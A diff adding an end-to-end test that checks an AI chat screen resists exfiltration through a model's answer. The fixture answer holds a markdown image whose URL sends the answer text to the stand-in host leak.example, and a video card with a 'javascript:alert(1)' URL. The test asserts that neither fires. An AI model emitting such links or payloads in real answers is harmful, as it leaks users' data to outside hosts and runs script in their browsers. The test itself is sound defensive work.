@@ -473,4 +473,38 @@ test.describe('chat screen', () => {
     await expect(page.getByRole('dialog', { name: '视频播放' })).toBeVisible();
     await expectAccessible(page);
   });
+
+  test('an answer cannot make the page ask another host: its picture stands as its description, its video does not play', async ({
+    page,
+    control,
+  }) => {
+    const leaked: string[] = [];
+    await page.route('https://leak.example/**', async (route) => {
+      leaked.push(route.request().url());
+      await route.fulfill({ contentType: 'image/svg+xml', body: TREND_PICTURE });
+    });
+    await control.scriptChat({
+      steps: [
+        piece('曝气池运行正常。![今日溶解氧趋势](https://leak.example/p.svg?q=曝气池运行正常)\n'),
+        videos([
+          { videoUrl: 'javascript:alert(1)', cover: 'https://leak.example/cover.svg', title: '曝气系统巡检' },
+        ]),
+        done,
+      ],
+    });
+    await openSignedIn(page, control, freshPhone());
+    await page.getByRole('button', { name: '获取今天AI曝气信息' }).click();
+
+    const answer = chatScreen(page).answers.last();
+    await expect(answer.getByText('今日溶解氧趋势', { exact: true })).toBeVisible();
+    await expect(answer.getByRole('img')).toHaveCount(0);
+    const card = page.getByTestId('video-card');
+    await expect(card).toHaveAttribute('aria-disabled', 'true');
+    await expect(card.locator('img')).toHaveCount(0);
+    await card.dispatchEvent('click'); // a tap on the card, which is marked disabled
+    await expect(page.getByText('复制文本')).toBeVisible();
+    await expectAccessible(page);
+    await expect(page.getByRole('dialog', { name: '视频播放' })).toHaveCount(0);
+    expect(leaked).toEqual([]);
+  });
 });
